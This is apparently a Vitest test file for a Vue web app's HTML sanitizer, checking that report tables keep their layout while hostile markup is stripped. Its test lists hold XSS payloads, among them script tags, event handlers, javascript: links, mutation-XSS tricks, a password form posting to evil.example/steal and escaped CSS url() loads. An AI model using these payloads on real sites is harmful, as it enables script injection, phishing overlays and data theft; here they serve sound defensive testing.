import { describe, it, expect } from 'vitest';
import { mount } from '@vue/test-utils';
import { sanitizeHtml } from './safeHtml';
import { cleanReportHtml } from '@/pages/BB/report/info/model';
import SafeHtml from './SafeHtml.vue';

/** What must never survive: anything that runs, loads a frame, posts a form or escapes the area. */
function assertInert(out: string): void {
  const doc = document.createElement('div');
  doc.innerHTML = out;
  expect(doc.querySelectorAll('script, iframe, frame, object, embed, form, input, button, svg, math, style, link, meta, base, textarea')).toHaveLength(0);
  for (const el of Array.from(doc.querySelectorAll('*'))) {
    for (const a of Array.from(el.attributes)) {
      expect(a.name.startsWith('on'), `${el.tagName} ${a.name}`).toBe(false);
      if (['href', 'src', 'background', 'action', 'formaction', 'xlink:href'].includes(a.name)) {
        expect(a.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase()).not.toMatch(/^(javascript|vbscript|data:text)/);
      }
      if (a.name === 'style') expect(a.value).not.toMatch(/position|expression|url\(/i);
    }
  }
}

const HOSTILE: [string, string][] = [
  ['script tag', '<p>a</p><script>window.pwned=1</script>'],
  ['script with src', '<script src="https://evil.example/x.js"></script>'],
  ['img onerror', '<img src=x onerror="window.pwned=1">'],
  ['img onerror, no quotes', '<img src=x onerror=alert(1)//>'],
  ['svg onload', '<svg onload=alert(1)><circle r="5"/></svg>'],
  ['svg with script', '<svg><script>alert(1)</script></svg>'],
  ['javascript link', '<a href="javascript:alert(1)">点我</a>'],
  ['javascript link, mixed case and blanks', '<a href=" JaVaScRiPt:alert(1)">x</a>'],
  ['javascript link, entity encoded', '<a href="&#106;avascript:alert(1)">x</a>'],
  ['javascript link with a tab inside', '<a href="java\tscript:alert(1)">x</a>'],
  ['data html link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['iframe', '<iframe src="https://evil.example"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['frameset', '<frameset><frame src="https://evil.example"></frameset>'],
  ['form', '<form action="https://evil.example/steal"><input name="p" type="password"><button>登录</button></form>'],
  ['object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
  ['table cell handler', '<table><tr><td onclick="alert(1)" onmouseover="alert(2)">1</td></tr></table>'],
  ['body onload', '<body onload="alert(1)"><p>x</p></body>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['style sheet', '<style>body{display:none}</style><p>x</p>'],
  ['overlay by style', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff">假登录</div>'],
  ['css expression', '<div style="width: expression(alert(1))">x</div>'],
  ['css url', '<td style="background-image:url(javascript:alert(1))">x</td>'],
  ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['base tag', '<base href="https://evil.example/">'],
  ['formaction', '<button formaction="javascript:alert(1)">x</button>'],
];

describe('sanitizeHtml', () => {
  it.each(HOSTILE)('%s leaves nothing that runs', (_name, html) => {
    const out = sanitizeHtml(html);
    assertInert(out);
    // The same after the report clean-up, which swaps quotes first.
    assertInert(sanitizeHtml(cleanReportHtml(html)));
  });

  it('keeps a report table with its structure, widths, spans and colours', () => {
    const html = cleanReportHtml(
      '< table border="1" cellspacing="0" cellpadding="0" width="720" style="border-collapse:collapse;font-size:12px">\r\n' +
        '<tr style="background-color:#4f81bd;color:#ffffff"><th width="70" colspan="2">区域</th><th width="120">销售额</th></tr>\r\n' +
        '<tr><td rowspan="2" bgcolor="#dce6f1">华东</td><td align="right">上海</td><td align="right"><font color="#e54d42">-3.2%</font></td></tr>\r\n' +
        '</table>',
    );
    const out = sanitizeHtml(html);
    const box = document.createElement('div');
    box.innerHTML = out;
    const table = box.querySelector('table')!;
    expect(table).not.toBeNull();
    expect(table.getAttribute('width')).toBe('720');
    expect(table.getAttribute('border')).toBe('1');
    expect(table.style.getPropertyValue('border-collapse')).toBe('collapse');
    expect(table.style.getPropertyValue('font-size')).toBe('12px');
    expect(box.querySelectorAll('tr')).toHaveLength(2);
    expect(box.querySelector('th')!.getAttribute('colspan')).toBe('2');
    expect(box.querySelector('th')!.getAttribute('width')).toBe('70');
    expect(box.querySelector('tr')!.style.getPropertyValue('background-color')).toMatch(/^(#4f81bd|rgb\(79, 129, 189\))$/);
    expect(box.querySelector('td')!.getAttribute('rowspan')).toBe('2');
    expect(box.querySelector('td')!.getAttribute('bgcolor')).toBe('#dce6f1');
    expect(box.querySelector('font')!.getAttribute('color')).toBe('#e54d42');
    expect(box.textContent).toContain('-3.2%');
  });

  it('keeps text of dropped elements, plain web links and images, and opens links outside the app page', () => {
    const box = document.createElement('div');
    box.innerHTML = sanitizeHtml('<form><b>合计</b></form><a href="https://example.com/r?id=1">明细</a><img src="/static/logo.png" alt="logo">');
    expect(box.querySelector('b')!.textContent).toBe('合计');
    const a = box.querySelector('a')!;
    expect(a.getAttribute('href')).toBe('https://example.com/r?id=1');
    expect(a.getAttribute('target')).toBe('_blank');
    expect(a.getAttribute('rel')).toBe('noopener noreferrer');
    expect(box.querySelector('img')!.getAttribute('src')).toBe('/static/logo.png');
  });

  it('keeps the harmless parts of a style and drops the rest', () => {
    const box = document.createElement('div');
    box.innerHTML = sanitizeHtml('<div style="color:#333;position:absolute;font-weight:bold">x</div>');
    const div = box.querySelector('div')!;
    expect(div.style.getPropertyValue('color')).toBe('#333');
    expect(div.style.getPropertyValue('font-weight')).toBe('bold');
    expect(div.getAttribute('style')).not.toContain('position');
  });

  // Each style is rebuilt from its parsed declarations: what the parser reads
  // as a property outside the kept set, or a value that calls anything but a
  // colour or calc(), is gone, however it was spelt.
  const STYLES: [string, string, Record<string, string>][] = [
    ['an overlay behind a comment', '/**/position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647;color:red', { color: 'red', width: '100%', height: '100%' }],
    ['a comment inside the name', 'posi/**/tion:fixed;color:blue', { color: 'blue' }],
    ['an escaped letter in the name', 'pos\\ition:fixed;font-size:14px', { 'font-size': '14px' }],
    ['a hex escape for the first letter', '\\70 osition:fixed;text-align:center', { 'text-align': 'center' }],
    ['an escaped hyphen', 'z\\-index:2147483647;font-weight:bold', { 'font-weight': 'bold' }],
    ['an escaped url()', 'background-image:\\75 rl(https://evil.example/p.png);color:#333', { color: '#333' }],
    ['an escaped url() in a shorthand', 'background:#fff \\75 rl(https://evil.example/p.png)', {}],
    ['url() in a shorthand', 'background:#fff url(https://evil.example/p.png) no-repeat', { 'background-color': '#fff' }],
    ['image-set()', 'background-image:image-set("https://evil.example/a.png" 1x);color:#333', { color: '#333' }],
    ['-webkit-image-set()', 'background-image:-webkit-image-set(url(a.png) 1x)', {}],
    ['expression()', 'width:expression(alert(1));height:20px', { height: '20px' }],
    ['a list image', 'list-style-image:url(https://evil.example/a.png);list-style-type:disc', { 'list-style-type': 'disc' }],
    ['a border image', 'border-image:url(https://evil.example/a.png) 30 round;border-width:1px', {}],
    ['a cursor and generated content', 'cursor:url(https://evil.example/c.cur),auto;content:url(x.png)', {}],
    ['behaviours and bindings', 'behavior:url(x.htc);-moz-binding:url(x.xml#y)', {}],
    ['transforms, filters and masks', 'transform:translate(-9999px,0);filter:url(#f);mask:url(#m);clip-path:inset(0)', {}],
    ['custom properties and var()', '--x:red;color:var(--x);width:attr(data-w)', {}],
    ['an import', '@import url(https://evil.example/s.css);color:green', {}],
    ['sticky and inset', 'position:sticky;inset:0;margin-top:-40px', { 'margin-top': '-40px' }],
  ];

  it.each(STYLES)('rebuilds a style with %s from its kept declarations only', (_name, style, kept) => {
    const box = document.createElement('div');
    box.innerHTML = sanitizeHtml(`<div style="${style.replace(/"/g, '&quot;')}">x</div>`);
    const div = box.querySelector('div')!;
    const text = div.getAttribute('style') ?? '';
    expect(text).not.toMatch(/position|z-index|url|image-set|expression|var\(|attr\(|transform|filter|mask|cursor|content|behavior|binding|import|--/i);
    for (const [name, value] of Object.entries(kept)) expect(div.style.getPropertyValue(name), name).toBe(value);
    for (let i = 0; i < div.style.length; i++) {
      const name = div.style.item(i);
      expect(/^(color|font|text|line|letter|word|white|vertical|background-color|width|height|min|max|box-sizing|margin|padding|border|float|clear|display|table|caption|empty|list-style-(type|position)|direction|overflow-wrap|hyphens)/.test(name), name).toBe(true);
    }
  });

  it('gives empty text for nothing', () => {
    expect([sanitizeHtml(null), sanitizeHtml(undefined), sanitizeHtml('')]).toEqual(['', '', '']);
  });
});

describe('SafeHtml', () => {
  it('draws sanitised markup only', async () => {
    const w = mount(SafeHtml, { props: { html: '<table><tr><td onclick="x()">1</td></tr></table><script>window.pwned=1</script>' } });
    expect(w.find('td').text()).toBe('1');
    expect(w.find('td').attributes('onclick')).toBeUndefined();
    expect(w.html()).not.toContain('script');
    await w.setProps({ html: '<img src=x onerror=alert(1)>' });
    expect(w.find('img').attributes('onerror')).toBeUndefined();
    expect((globalThis as any).pwned).toBeUndefined();
  });
});
